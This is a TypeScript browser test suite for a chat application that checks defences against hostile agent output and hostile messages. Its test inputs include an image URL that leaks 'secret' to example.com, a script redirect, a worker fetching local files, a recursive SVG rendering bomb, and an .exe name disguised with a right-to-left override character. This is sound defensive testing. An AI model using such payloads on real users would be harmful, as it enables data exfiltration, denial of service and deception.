/** What agents, and those who talk them into something, put before the user. */
import { randomUUID } from 'node:crypto';
import type { Page } from 'puppeteer-core';
import { afterAll, beforeAll, expect, test } from 'vitest';
import { type LocalService, startService } from '../service';
import type { AccountTokens } from '../service/control';
import { type Application, createDesk, type Desk, press, signIn, startApplication, startSession } from './application';

let service: LocalService;
let page: Page;
let desk: Desk;
let application: Application;
let account: AccountTokens;

/**
 * Used for the first start and again after the kill. The desk stays the same, so the second window
 * finds what the first one stored.
 */
async function open(): Promise<void> {
  application = startApplication(desk, { backendUrl: service.url });
  page = await application.page();
  await signIn(page, service, account.email);
}

beforeAll(async () => {
  service = await startService({ quiet: true, pace: 0 });
  account = service.control.createAccount();
  desk = createDesk();
  await open();
  await page.waitForSelector('button[aria-label^="Choose folder: …"]');
});
// If the preparation failed early, one of these may never have been set, and the question marks
// keep that first error from being hidden by another.
afterAll(async () => {
  await desk?.remove();
  await service?.close();
});

test('nothing is asked of a foreign host before the user has seen its name', async () => {
  const asked: string[] = [];
  // The listener is in place before the message is sent, so even a request made during the first
  // drawing is noted.
  page.on('request', (request) => {
    if (request.url().includes('example.com')) asked.push(request.url());
  });
  // Asking for a picture is enough to tell its host something, here by the part after the question
  // mark, even if nothing is ever shown.
  const picture = 'https://example.com/dot.png?told=secret';
  // The picture comes in two forms, as Markdown and as an HTML source with an image that has no
  // address, since either could make the browser load it.
  await startSession(
    page,
    `#repeat Done. ![Dot](${picture}) <picture><source srcset="${picture}"><img alt=""></picture> #wait`,
  );
  const show = await page.waitForSelector('::-p-aria([name="Dot: Show picture from example.com"][role="button"])');

  // The thread is found by its title, which contains the word Dot from the message.
  const { threadId } = service.control.threads(account.userId).find(({ title }) => title.includes('Dot'))!;
  // The panel gets an image, a script that would lead the page away and a link, all pointing to
  // the same host.
  const content = `<p>Figures</p><img src="${picture}"><script>location = '${picture}'</script><a href="https://example.com/more">More</a>`;
  service.control.pushThreadEvent(threadId, 'panel_update', {
    tabs: [{ id: 'p', label: 'Page', type: 'html', content }],
    select_tab_id: 'p',
  });
  await page.waitForSelector('#right-panel ::-p-text(Nothing was loaded from example.com.)');
  // By now both the conversation and the panel have shown their notices, so an empty list does not
  // merely mean that nothing was drawn yet.
  expect(asked).toEqual([]);

  await show!.click();
  // One click loads this one picture and nothing else: the second form in the message and the
  // panel still hold back.
  await expect.poll(() => asked).toEqual([picture]);
  await press(page, 'Load');
  await page.waitForSelector('#right-panel ::-p-text(Nothing was loaded)', { hidden: true });
});

/** Runs in the page's worker, which is free while the page is held up. */
const notedConversations = () =>
  new Promise<unknown[]>((resolve) => {
    // This function is sent to the worker as text, so it can use nothing from outside itself. The
    // database and its store must already have been made by the application.
    const opening = indexedDB.open('held-up', 1);
    opening.onsuccess = () => {
      const keys = opening.result.transaction('conversations').objectStore('conversations').getAllKeys();
      keys.onsuccess = () => resolve(keys.result);
    };
  });

test('a conversation that held up the page is not opened by itself', async () => {
  // The ids are chosen here so that a later message can go to the same conversation.
  const [first, second] = [randomUUID(), randomUUID()];
  const isOpen = (title: string) => page.waitForSelector(`[aria-label="Sessions"] [aria-current]::-p-text(${title})`);
  for (const [id, title] of [
    [first, 'Porto'],
    [second, 'Lisbon'],
  ] as const) {
    service.control.prompt(account.userId, id, title);
    await page.waitForSelector(`[aria-label="Sessions"] ::-p-text(${title})`);
    // Waiting for the first conversation to finish before the second begins makes Lisbon the
    // latest, and so the one a reload opens.
    await service.control.settled(id);
  }
  await page.reload();
  await isOpen('Lisbon');
  // What comes next takes longer to draw than anyone waits.
  await page.evaluate(() => {
    const main = document.querySelector('main')!;
    const hold = () => {
      // Every change in the main area comes through here, and those without the awaited text pass
      // at once. Only when it appears does the loop block the page for two minutes.
      if (!main.textContent?.includes('Hello again')) return;
      for (const end = Date.now() + 120_000; Date.now() < end; );
    };
    new MutationObserver(hold).observe(main, { subtree: true, childList: true, characterData: true });
  });
  // A worker has a thread of its own, so it can still answer when the page no longer does.
  const watch = page.workers().find((worker) => worker.url().includes('watch'))!;
  service.control.prompt(account.userId, second, 'Hello again');
  // The limit of 60 seconds is shorter than the 120 the page is blocked, so the note is seen while
  // the page is still held up.
  await expect.poll(() => watch.evaluate(notedConversations), { timeout: 60_000 }).toEqual([second]);
  // A kill in this state leaves the note behind for the next start to find.
  await application.kill();
  await open();
  // Lisbon is still the latest, but it is the noted one, so the other conversation is opened.
  await isOpen('Porto');
});

test('no worker made of a text reads the files of this computer', async () => {
  const outcome = await page.evaluate(
    () =>
      new Promise((resolve) => {
        const code = `fetch('file:///').then(() => postMessage('read'), () => postMessage('refused'))`;
        const worker = new Worker(URL.createObjectURL(new Blob([code])));
        worker.onmessage = ({ data }) => resolve(data);
        worker.onerror = () => resolve('no worker');
      }),
  );
  // A worker that started and was refused the file would not be enough: it must not start at all.
  expect(outcome).toBe('no worker');
});

test('what people send holds up nothing, and all of it is seen before it is accepted', async () => {
  // Each group repeats the one before it ten times, so a1 stands for 10 circles, a2 for 100 and
  // a12 for 10 to the power of 12. The file itself stays small, with 120 references.
  const shapes = (count: number) => `<g id="a${count}">${`<use href="#a${count - 1}"/>`.repeat(10)}</g>`;
  const endless = `<svg xmlns="http://www.w3.org/2000/svg"><g id="a0"><circle r="9"/></g>${Array.from({ length: 12 }, (_, index) => shapes(index + 1)).join('')}</svg>`;
  const as = async ({ accessToken }: AccountTokens, path: string, body?: object) => {
    const headers = new Headers({ Authorization: `Bearer ${accessToken}` });
    // For a form, fetch sets the type itself, with the boundary that separates its parts. A type
    // set here would lack it.
    if (!(body instanceof FormData)) headers.set('Content-Type', 'application/json');
    // Without a body this stays undefined, spreading it adds nothing, and the request is a plain
    // GET.
    const content = body && { method: 'POST', body: body instanceof FormData ? body : JSON.stringify(body) };
    return (await fetch(service.url + path, { headers, ...content })).json();
  };
  const file = (name: string, type: string, content: string) => {
    const form = new FormData();
    form.append('file', new File([content], name, { type }));
    return form;
  };
  const { username } = await as(account, '/api/user/profile');

  const stranger = service.control.createAccount({ name: 'Kavu Support' });
  const { username: theirs } = await as(stranger, '/api/user/profile');
  await as(stranger, '/api/user/profile/avatar', file('a.svg', 'image/svg+xml', endless));
  await as(stranger, '/api/connections/request', { username, message: 'A'.repeat(50_000) });
  await page.locator('nav[aria-label="Main"] button[aria-label^="Contacts"]').click();
  await page.locator('[role=tab]::-p-text(Requests)').click();
  // The request can be declined only if the page still responds with the endless avatar and the
  // long message in it.
  await press(page, `Decline @${theirs}`);
  await page.waitForSelector('::-p-text(No existing requests.)');

  const friend = service.control.createAccount({ name: 'Bo' });
  // The two accounts are connected first, so that Bo writes as a contact and not as a stranger.
  service.control.connect(friend.userId, account.userId);
  // The second name holds a character that turns the writing direction: shown as it is, it would
  // read invoiceexe.pdf although it ends in .exe.
  const uploads = [
    file('endless.svg', 'image/svg+xml', endless),
    file('invoice\u202efdp.exe', 'application/pdf', 'MZ'),
  ].map((form) => as(friend, '/api/a2a/attachments/upload', form));
  const attachments = await Promise.all(uploads);
  // An invisible character of no width follows the question, and the long text after it could push
  // the attachments out of sight.
  const message = `May I?\u200b ${'A'.repeat(50_000)}`;
  await as(friend, '/api/a2a/conversations/initiate', { to: `@${username}/main`, message, attachments });
  await page.locator('nav[aria-label="Main"] button[aria-label^="Messages"]').click();
  await page.locator('ul[aria-label="Conversations"] button::-p-text(May I)').click();
  const request = await page.waitForSelector('section[aria-label="Request from Bo"]');
  const text = await request!.evaluate(({ textContent }) => textContent);
  // Hidden characters must appear spelled out, as a backslash and their code, both in the message
  // and in the name of the file.
  expect(text).toContain('May I?\\u200b');
  expect(text).toContain('invoice\\u202efdp.exe');
  await press(page, 'Ignore');
});
